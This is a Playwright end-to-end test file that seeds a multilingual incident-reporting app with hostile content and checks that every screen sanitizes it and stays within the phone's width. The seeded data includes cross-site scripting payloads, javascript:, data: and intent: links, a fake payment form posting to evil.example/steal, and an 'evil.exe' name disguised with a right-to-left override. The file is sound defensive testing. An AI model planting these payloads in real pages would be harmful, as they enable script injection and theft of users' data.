import type { Page } from '@playwright/test';

import { openSqliteFile } from '../server/db';
import en from '../src/localization/en.json';
import si from '../src/localization/si.json';
import ta from '../src/localization/ta.json';
import { expect, freshPhone, resetAndSeed, snap, test, visible } from './helpers';

// Content from the service is never trusted: names, subjects, messages, the
// published pages, the request types and the hotlines are seeded with markup
// that would run script, links with schemes that would leave the app, texts of
// 100 KB, right-to-left and zero-width characters, and Sinhala and Tamil. On
// every screen that shows them, no script may run, a link in a page opens only
// an https page beside the app (with no way back into it) and no other link does anything,
// nothing may reach past the screen's width, and long texts wrap.

const MARKUP = `<script>window.__pwned='script'</script><img src=x onerror="window.__pwned='img'"><svg onload="window.__pwned='svg'"></svg>`;
const MIXED = '\u202Eevil.exe\u202C مرحبا zero\u200Bwidth\u200C\u200D\uFEFFjoin ශ්‍රී ලංකාව தமிழ் javascript:window.__pwned=1';
const LONG_WORD = 'W'.repeat(100_000);
const LONG_PROSE = 'a long text that has to wrap on a phone '.repeat(2500);

/** A text field as a careless desk tool would store it. */
const hostileText = (label: string) => `${label} ${MARKUP} ${MIXED}`;

const PAGE_HTML = (label: string) => `
<h2>${label}</h2>
<p><b>Bold ${label}</b> and <em>slanted</em> words.</p>
<script>window.__pwned = 'script'</script>
<img src="x" onerror="window.__pwned = 'img'">
<svg onload="window.__pwned = 'svg'"><circle r="4"></circle></svg>
<iframe src="javascript:parent.__pwned = 'iframe'"></iframe>
<form action="https://evil.example/steal"><input name="pin"><button>Pay now</button></form>
<p style="position: fixed; inset: 0; background: red">Overlay ${label}</p>
<p><a href="javascript:window.__pwned = 'link'">script link</a>
   <a href="data:text/html,&lt;script&gt;parent.__pwned=1&lt;/script&gt;">data link</a>
   <a href="intent://scan/#Intent;scheme=zxing;end">intent link</a>
   <a href="https://example.org/elsewhere" target="_blank">web link</a></p>
<p>${MIXED}</p>
<p>${LONG_WORD}</p>
<p>${LONG_PROSE}</p>
<table><tr><td>${'cell '.repeat(400)}</td><td>${LONG_WORD.slice(0, 5000)}</td></tr></table>`;

type Seeded = { uid: string; subject: string };

/** Writes the hostile content into the service's database, through its own module, for a fresh verified user. */
async function seedHostile(baseURL: string): Promise<Seeded> {
  const form = (fields: Record<string, string>) => ({ method: 'POST', body: new URLSearchParams(fields) });
  const made = (await (await fetch(`${baseURL}/api/register`, form({ fname: 'Hostile', lname: 'User', email: '', phone: freshPhone(), password: 'hostile-1' }))).json()) as {
    data: { id: number };
  };
  const uid = made.data.id;
  await fetch(`${baseURL}/api/verify`, form({ id: String(uid) }));

  const db = openSqliteFile(process.env.TOLVA_E2E_DATA_DIR!);
  try {
    db.transaction(() => {
      db.prepare(
        `UPDATE users SET fname = ?, lname = ?, email = ?, street = ?, city = ?, emg_1_name = ?, emg_1_phone = '770000001',
                          emg_2_name = ?, emg_2_phone = '770000002' WHERE id = ?`,
      ).run(hostileText('First'), LONG_WORD, 'hostile@example.com', hostileText('Street'), LONG_WORD, hostileText('Contact'), LONG_WORD, uid);
      for (const name of ['home', 'about', 'help']) {
        db.prepare('UPDATE pages SET en = ?, si = ?, tm = ? WHERE name = ?').run(PAGE_HTML(name), PAGE_HTML(`${name} සිංහල`), PAGE_HTML(`${name} தமிழ்`), name);
      }
      const type = db.prepare('SELECT id FROM ticket_types ORDER BY position LIMIT 1').get() as { id: number };
      db.prepare('UPDATE ticket_types SET ename = ?, sname = ?, tname = ?, edetails = ?, sdetails = ?, tdetails = ? WHERE id = ?').run(
        hostileText('Type'),
        hostileText('වර්ගය'),
        hostileText('வகை'),
        PAGE_HTML('details'),
        PAGE_HTML('details'),
        PAGE_HTML('details'),
        type.id,
      );
      const hotline = db.prepare('SELECT id FROM hotlines ORDER BY position LIMIT 1').get() as { id: number };
      db.prepare('UPDATE hotlines SET ename = ?, sname = ?, tname = ?, ebranch = ?, sbranch = ?, tbranch = ? WHERE id = ?').run(
        hostileText('Hotline'),
        hostileText('අංකය'),
        hostileText('எண்'),
        LONG_WORD,
        LONG_WORD,
        LONG_WORD,
        hotline.id,
      );
      const ticket = db.prepare(
        `INSERT INTO tickets (user_id, type_id, category, scategory, tcategory, email, phone, location, subject, msg, anon, status, created_at)
         VALUES (?, ?, ?, ?, ?, 'hostile@example.com', NULL, 'Kandy District', ?, ?, 1, '1', ?)`,
      );
      const now = Date.now();
      ticket.run(uid, type.id, LONG_WORD, hostileText('වර්ගය'), hostileText('வகை'), hostileText('Subject'), hostileText('Message'), now - 60_000);
      const long = Number(ticket.run(uid, type.id, hostileText('Category'), '', '', `Long ${LONG_WORD}`, LONG_PROSE, now).lastInsertRowid);
      const reply = db.prepare('INSERT INTO replies (ticket_id, user_id, type, msg, created_at) VALUES (?, ?, ?, ?, ?)');
      reply.run(long, uid, '1', hostileText('Opening'), now);
      reply.run(long, null, '2', `${hostileText('Desk')} ${LONG_WORD}`, now + 1000);
      reply.run(long, null, '2', LONG_PROSE, now + 2000);
    })();
  } finally {
    db.close();
  }
  return { uid: String(uid), subject: 'Long W' };
}

/** Elements that reach past the screen's edges, and whether the page itself scrolls sideways. */
function overflowing(page: Page): Promise<string[]> {
  return page.evaluate(() => {
    const width = window.innerWidth;
    const found: string[] = [];
    const scroller = document.scrollingElement!;
    if (scroller.scrollWidth > width) found.push(`the page is ${scroller.scrollWidth} px wide`);
    // A container that scrolls sideways on purpose (a wide table) keeps its content inside.
    const scrollsSideways = (el: Element) => ['auto', 'scroll'].includes(getComputedStyle(el).overflowX) && el.scrollWidth > el.clientWidth;
    for (const el of Array.from(document.body.querySelectorAll('*'))) {
      const r = el.getBoundingClientRect();
      if (r.width === 0 || r.height === 0 || getComputedStyle(el).visibility === 'hidden') continue;
      if (r.right <= width + 1 && r.left >= -1) continue;
      let inside: Element | null = el.parentElement;
      while (inside && !scrollsSideways(inside)) inside = inside.parentElement;
      if (inside) continue;
      found.push(`<${el.tagName.toLowerCase()}> from ${Math.round(r.left)} to ${Math.round(r.right)}: ${(el.textContent ?? '').slice(0, 40)}`);
    }
    return found.slice(0, 8);
  });
}

async function expectSafe(page: Page, where: string) {
  // Give a late image error or a load event its chance to fire.
  await page.waitForTimeout(300);
  expect.soft(await page.evaluate(() => (window as unknown as { __pwned?: unknown }).__pwned), `script ran on ${where}`).toBeUndefined();
  expect.soft(await overflowing(page), `wider than the screen on ${where}`).toEqual([]);
}

const button = (page: Page, name: string | RegExp) => visible(page.getByRole('button', { name, exact: typeof name === 'string' }));
const back = (page: Page) => button(page, 'Back').click();

// The menu button speaks the interface's language.
const openMenu = (locale: string) => ({ en, si, ta })[locale as 'en' | 'si' | 'ta'].a11y_open_menu;

async function openFromMenu(page: Page, entry: string, locale = 'en') {
  await button(page, openMenu(locale)).click();
  await button(page, entry).click();
}

async function startAs(page: Page, uid: string, locale: string) {
  await page.addInitScript(
    ([id, code]) => {
      localStorage.setItem('local', code);
      localStorage.setItem('uid', id);
    },
    [uid, locale],
  );
  await page.goto('/');
  await expect(button(page, openMenu(locale))).toBeVisible({ timeout: 30_000 });
}

/**
 * Presses each link of the published page in view: the script, data and intent links open, navigate or run
 * nothing; the web link opens its https page in a new tab that cannot reach back into the app.
 */
async function pressLinks(page: Page) {
  await page.context().route('https://example.org/**', (route) => route.fulfill({ contentType: 'text/html', body: '<title>elsewhere</title>' }));
  const opened: Page[] = [];
  const onPage = (p: Page) => void opened.push(p);
  page.context().on('page', onPage);
  const before = page.url();
  for (const name of ['script link', 'data link', 'intent link']) {
    await visible(page.getByText(name, { exact: true })).first().click();
  }
  await page.waitForTimeout(300);
  expect(opened).toEqual([]);
  expect(page.url()).toBe(before);

  await visible(page.getByText('web link', { exact: true })).first().click();
  await expect.poll(() => opened.length).toBe(1);
  await opened[0].waitForLoadState();
  expect(opened[0].url()).toBe('https://example.org/elsewhere');
  expect(await opened[0].evaluate(() => window.opener)).toBeNull();
  await opened[0].close();
  page.context().off('page', onPage);
  expect(page.url()).toBe(before);
}

let seeded: Seeded;

test.describe('hostile content', () => {
  // The page's policy allows no inline script but the build's own (by its hash). Chromium reports each event-handler
  // attribute of the seeded markup as blocked the moment the sanitizer parses it
  // (in its inert document, before dropping it); nothing runs, as the checks below show.
  test.use({
    allowedConsoleErrors: [/^Executing inline event handler violates the following Content Security Policy directive 'script-src 'self'( 'sha256-[A-Za-z0-9+/=]+')*'/],
  });
  test.beforeAll(async () => {
    await resetAndSeed();
    seeded = await seedHostile(process.env.TOLVA_E2E_BASE_URL!);
  });
  test.afterAll(async () => {
    await resetAndSeed();
  });

  test('runs nothing, opens nothing and stays within the screen on every screen', async ({ page }) => {
    test.setTimeout(120_000);
    await startAs(page, seeded.uid, 'en');

    // Home: the page is formatted, its tricks are gone, its links do nothing.
    const homePage = visible(page.getByTestId('home-page'));
    await expect(homePage.locator('b', { hasText: 'Bold home' })).toBeVisible();
    await expect(homePage.locator('script, iframe, form, svg, img, [style], [onerror]')).toHaveCount(0);
    await expectSafe(page, 'home');
    await pressLinks(page);
    await expectSafe(page, 'home, links pressed');
    await snap(page, 'home');

    await button(page, 'Open menu').click();
    await expect(visible(page.getByTestId('drower')).getByText('First', { exact: false })).toBeVisible();
    // A name of 100 000 letters is cut at the panel's edge: the entries stay where they are.
    await expect(visible(page.getByTestId('drower')).getByRole('button', { name: 'Terms and conditions' })).toBeInViewport();
    await expectSafe(page, 'the drawer');
    await button(page, 'About').click();
    await expect(visible(page.getByTestId('about-page')).locator('b', { hasText: 'Bold about' })).toBeVisible();
    await expectSafe(page, 'about');
    await pressLinks(page);
    await back(page);

    await openFromMenu(page, 'Help');
    await expect(visible(page.getByText('Bold help'))).toBeVisible();
    await expectSafe(page, 'help');
    await back(page);

    await openFromMenu(page, 'Hotline');
    await expect(visible(page.getByText(/^Hotline /))).toBeVisible();
    await expectSafe(page, 'hotlines');
    await snap(page, 'hotlines');
    await back(page);

    await button(page, 'My emergency numbers').click();
    await expect(visible(page.getByText(/^Contact /)).first()).toBeVisible();
    await expectSafe(page, 'emergency numbers');
    await back(page);

    await button(page, 'New Incident').click();
    await button(page, /^Request\/ Inquiry type/).click();
    await expectSafe(page, 'the type chooser');
    await visible(page.getByRole('button', { name: /^Type / })).click();
    await expect(visible(page.getByText('Bold details'))).toBeVisible();
    await expectSafe(page, 'the report form with the type details');
    await snap(page, 'report');
    await back(page);

    await openFromMenu(page, 'My Incident');
    await expect(visible(page.getByRole('button', { name: /^\S+, Subject / }))).toBeVisible();
    await expectSafe(page, 'my incidents');
    await snap(page, 'incidents');
    await visible(page.getByRole('button', { name: /^\S+, Long W/ })).click();
    await expect(visible(page.getByText('Admin', { exact: true }))).toHaveCount(2);
    // The long subject is cut to a few lines above the ticket's state.
    await expect(visible(page.getByText(/^Incident Status : /))).toBeInViewport();
    await expectSafe(page, 'the conversation');
    await snap(page, 'conversation');
    await back(page);
    await back(page);

    await button(page, 'Settings').click();
    await expect(visible(page.getByLabel('First Name', { exact: true }))).toHaveValue(/^First /);
    await expectSafe(page, 'the profile');
  });

  for (const [locale, t] of [
    ['si', si],
    ['ta', ta],
  ] as const) {
    test(`the same in ${locale === 'si' ? 'Sinhala' : 'Tamil'}`, async ({ page }) => {
      await startAs(page, seeded.uid, locale);
      await expect(visible(page.getByTestId('home-page')).locator('b').first()).toBeVisible();
      await expectSafe(page, `home (${locale})`);
      await pressLinks(page);
      await openFromMenu(page, t.hotline.trim(), locale);
      await expect(visible(page.getByText(locale === 'si' ? /^අංකය / : /^எண் /))).toBeVisible();
      await expectSafe(page, `hotlines (${locale})`);
      await snap(page, `hotlines-${locale}`);
    });
  }
});
